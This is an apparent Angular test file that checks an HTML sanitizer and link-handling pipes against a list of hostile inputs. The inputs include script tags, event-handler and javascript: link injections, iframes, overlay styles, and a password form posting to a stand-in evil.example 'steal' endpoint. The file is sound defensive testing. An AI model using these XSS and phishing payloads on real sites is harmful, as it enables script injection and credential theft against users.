import { Component, input } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { LinkService } from '../../links/link.service';
import { sanitizeHtml } from './html-sanitizer';
import { SafeHtmlPipe } from './safe-html.pipe';
import { SafeLinksContainerDirective, SafeLinksPipe } from './safe-links.pipe';
import { SanitizedHtmlPipe } from './sanitized-html.pipe';

/** Hostile input, and what must not survive any of the HTML paths. */
const HOSTILE: [string, string, RegExp][] = [
  ['script element', '<p>Hallo</p><script>window.hacked = 1</script>', /<script|hacked/i],
  ['image error handler', '<img src="x.png" onerror="window.hacked = 1">', /onerror|hacked/i],
  ['click handler', '<p onclick="window.hacked = 1">Tipp</p>', /onclick|hacked/i],
  ['javascript link', '<a href="javascript:window.hacked=1">Los</a>', /javascript:|hacked/i],
  ['obfuscated javascript link', '<a href=" JaVaScRiPt:window.hacked=1">Los</a>', /javascript|hacked/i],
  ['vbscript link', '<a href="vbscript:msgbox(1)">Los</a>', /vbscript/i],
  ['data link', '<a href="data:text/html,<script>1</script>">Los</a>', /data:|script/i],
  ['iframe', '<iframe src="https://evil.example"></iframe>', /iframe|evil/i],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', /object|embed|swf/i],
  ['svg onload', '<svg onload="window.hacked = 1"><circle r="2"></circle></svg>', /onload|hacked/i],
  ['style element', '<style>body { display: none }</style><p>Text</p>', /<style|display: none/i],
  ['form action', '<form action="javascript:window.hacked=1"><input name="q"></form>', /javascript|hacked/i],
  [
    'password form sending elsewhere',
    '<form action="https://evil.example/steal" method="post"><label>Passwort <input type="password" name="pw"></label><button>Anmelden</button></form>',
    /<form|<input|<button|evil\.example|password/i,
  ],
  [
    'select and text area',
    '<select name="s"><option>Ja</option></select><textarea>Hier</textarea>',
    /<select|<option|<textarea/i,
  ],
  [
    'fieldset with form button',
    '<fieldset><button formaction="https://evil.example">Los</button></fieldset>',
    /<fieldset|<button|evil/i,
  ],
  ['fixed overlay', '<div style="position: fixed; inset: 0; z-index: 99999">Gewinn!</div>', /fixed|99999/i],
  ['sticky block', '<div style="POSITION:STICKY !important; top:0">Oben</div>', /sticky/i],
  ['large stacking order', '<p style="position: relative; z-index: 2147483647">Über allem</p>', /z-index/i],
];

/** Inline styles that stay inside the article, and what they read as afterwards. */
const KEPT_STYLES: [string, string][] = [
  ['<p style="color: red;">Rot</p>', '<p style="color: red;">Rot</p>'],
  ['<div style="position: relative; z-index: 2">Oben</div>', '<div style="position: relative; z-index: 2">Oben</div>'],
  ['<div style="position: fixed; color: blue">Blau</div>', '<div style="color: blue;">Blau</div>'],
  ['<div style="position: fixed">Text bleibt</div>', '<div>Text bleibt</div>'],
];

function tap(element: Element): void {
  element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
}

/** What a firm writes into its texts and must keep. */
const FRIENDLY =
  '<h1 class="title">Vorteile</h1><p style="color: red;">Sie <strong>sparen</strong> <em>immer</em>.</p>' +
  '<ul><li>Eins</li></ul><img src="https://cdn.example.de/bild.jpg" alt="Bild">' +
  '<a href="https://www.example.de/info" class="more">Mehr</a>';

describe('sanitizeHtml', () => {
  it.each(HOSTILE)('drops the %s', (_name, html, forbidden) => {
    expect(sanitizeHtml(html)).not.toMatch(forbidden);
  });

  it('keeps formatting, classes, inline styles, images and web, mail, phone and relative links', () => {
    const links = '<a href="mailto:info@example.de">M</a><a href="tel:+4930123">T</a><a href="/news/1">R</a>';
    expect(sanitizeHtml(FRIENDLY + links)).toBe(FRIENDLY + links);
  });

  it.each(KEPT_STYLES)('keeps the style of %s that stays in the article', (html, kept) => {
    expect(sanitizeHtml(html)).toBe(kept);
  });

  it('keeps the text of dropped form controls', () => {
    expect(sanitizeHtml('<form><label>Name</label><button>Senden</button></form>')).toBe('<label>Name</label>Senden');
  });

  it.each([null, undefined, ''])('gives the empty text for %j', (html) => {
    expect(sanitizeHtml(html)).toBe('');
  });
});

describe('SafeHtmlPipe and SafeLinksPipe', () => {
  @Component({
    imports: [SafeHtmlPipe, SafeLinksPipe, SafeLinksContainerDirective],
    template: `
      <div class="html" [innerHTML]="html() | safeHtml"></div>
      <div class="links" appSafeLinksContainer [innerHTML]="html() | safeLinks"></div>
    `,
  })
  class HostComponent {
    readonly html = input('');
  }

  const openLink = vi.fn();

  async function render(html: string): Promise<HTMLElement> {
    TestBed.configureTestingModule({ providers: [{ provide: LinkService, useValue: { openLink } }] });
    const fixture = TestBed.createComponent(HostComponent);
    fixture.componentRef.setInput('html', html);
    await fixture.whenStable();
    return fixture.nativeElement as HTMLElement;
  }

  beforeEach(() => {
    openLink.mockReset();
    delete (window as { hacked?: unknown }).hacked;
  });

  it.each(HOSTILE)('neither pipe lets the %s reach the page', async (_name, html, forbidden) => {
    const page = await render(html);
    for (const selector of ['.html', '.links']) {
      const shown = page.querySelector(selector)!;
      expect(shown.innerHTML).not.toMatch(forbidden);
      shown.querySelectorAll('*').forEach(tap);
    }
    expect((window as { hacked?: unknown }).hacked).toBeUndefined();
    expect(openLink).not.toHaveBeenCalled();
  });

  it('safeHtml shows the friendly HTML unchanged, inline styles included', async () => {
    const page = await render(FRIENDLY);
    expect(page.querySelector('.html')!.innerHTML).toBe(FRIENDLY);
  });

  it('safeLinks wraps the article once and opens each link in the in-app browser from the container', async () => {
    const article =
      '<p>Lesen Sie <a href="https://example.de/a" class="more"><b>hier</b></a> und ' +
      '<a href="https://example.de/b?x=1&amp;y=2">dort</a>, nicht <a>ohne Ziel</a>.</p><img src="https://example.de/i.png">';
    const page = await render(article);
    const shown = page.querySelector('.links')!;

    expect(shown.children).toHaveLength(1);
    const block = shown.firstElementChild!;
    expect(block.tagName).toBe('DIV');
    expect(block.textContent).toBe('Lesen Sie hier und dort, nicht ohne Ziel.');
    expect(block.querySelector('img')!.getAttribute('src')).toBe('https://example.de/i.png');
    expect(block.querySelector('.more b')).not.toBeNull();

    const links = Array.from(block.querySelectorAll('a'));
    expect(links.map((link) => link.hasAttribute('href'))).toEqual([false, false, false]);

    tap(links[0].querySelector('b')!);
    tap(links[1]);
    tap(links[2]);
    tap(block.querySelector('p')!);

    expect(openLink.mock.calls).toEqual([
      ['https://example.de/a', '_blank', 'location=no,enableViewportScale=yes'],
      ['https://example.de/b?x=1&y=2', '_blank', 'location=no,enableViewportScale=yes'],
    ]);
  });

  it('safeLinks gives a tap action to web, mail and phone links only', async () => {
    const page = await render(
      '<a href="mailto:info@example.de">M</a><a href="tel:+4930123">T</a><a href="/news/1">R</a>' +
        '<a href="news/2">S</a><a href="ftp://example.de/f">F</a><a href="  http://example.de/x ">H</a>',
    );
    const links = Array.from(page.querySelectorAll('.links a'));
    links.forEach(tap);
    expect(links.map((link) => link.hasAttribute('href'))).toEqual([false, false, false, false, false, false]);
    expect(openLink.mock.calls.map(([address]) => address)).toEqual([
      'mailto:info@example.de',
      'tel:+4930123',
      'http://example.de/x',
    ]);
  });

  it('safeLinks opens only addresses that passed the cleaning, never ones the server hid in data', async () => {
    const page = await render(
      '<span data-href="javascript:window.hacked=1">a</span><a data-href="javascript:1" href="javascript:2">b</a>',
    );
    page.querySelectorAll('.links *').forEach(tap);
    expect(page.querySelector('.links')!.innerHTML).not.toContain('javascript');
    expect(openLink).not.toHaveBeenCalled();
  });

  it('safeLinks opens absolute web, mail and phone addresses only', async () => {
    const page = await render(
      '<a href="/news/2">relativ</a><a href="//evil.example/x">ohne Schema</a>' +
        '<a href="mailto:info@kestrova.example">Mail</a><a href=" https://kestrova.example/a ">Web</a>',
    );
    page.querySelectorAll('.links a').forEach(tap);
    expect(openLink.mock.calls.map((call) => call[0])).toEqual([
      'mailto:info@kestrova.example',
      'https://kestrova.example/a',
    ]);
  });

  it('an address is passed as a value, quotes and all, never as script text', async () => {
    const page = await render(`<a href="https://example.de/?q=');window.hacked=1;('">x</a>`);
    tap(page.querySelector('.links a')!);
    expect(openLink).toHaveBeenCalledWith(
      "https://example.de/?q=');window.hacked=1;('",
      '_blank',
      'location=no,enableViewportScale=yes',
    );
    expect((window as { hacked?: unknown }).hacked).toBeUndefined();
  });
});

describe('SanitizedHtmlPipe', () => {
  @Component({
    imports: [SafeHtmlPipe, SanitizedHtmlPipe],
    template: `
      <div class="trusted" [innerHTML]="html() | safeHtml"></div>
      <div class="sanitized" [innerHTML]="html() | sanitizedHtml"></div>
    `,
  })
  class HostComponent {
    readonly html = input('');
  }

  async function render(html: string): Promise<HTMLElement> {
    const fixture = TestBed.createComponent(HostComponent);
    fixture.componentRef.setInput('html', html);
    await fixture.whenStable();
    return fixture.nativeElement as HTMLElement;
  }

  beforeEach(() => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    delete (window as { hacked?: unknown }).hacked;
  });
  afterEach(() => vi.restoreAllMocks());

  it.each(HOSTILE)('does not let the %s reach the page', async (_name, html, forbidden) => {
    const shown = (await render(html)).querySelector('.sanitized')!;
    expect(shown.innerHTML).not.toMatch(forbidden);
    shown.querySelectorAll('*').forEach(tap);
    expect((window as { hacked?: unknown }).hacked).toBeUndefined();
  });

  it('keeps formatting, images and links, and, unlike trusted HTML, loses inline styles', async () => {
    const page = await render(FRIENDLY);
    expect(page.querySelector('.trusted')!.innerHTML).toBe(FRIENDLY);
    expect(page.querySelector('.sanitized')!.innerHTML).toBe(FRIENDLY.replace(' style="color: red;"', ''));
  });
});
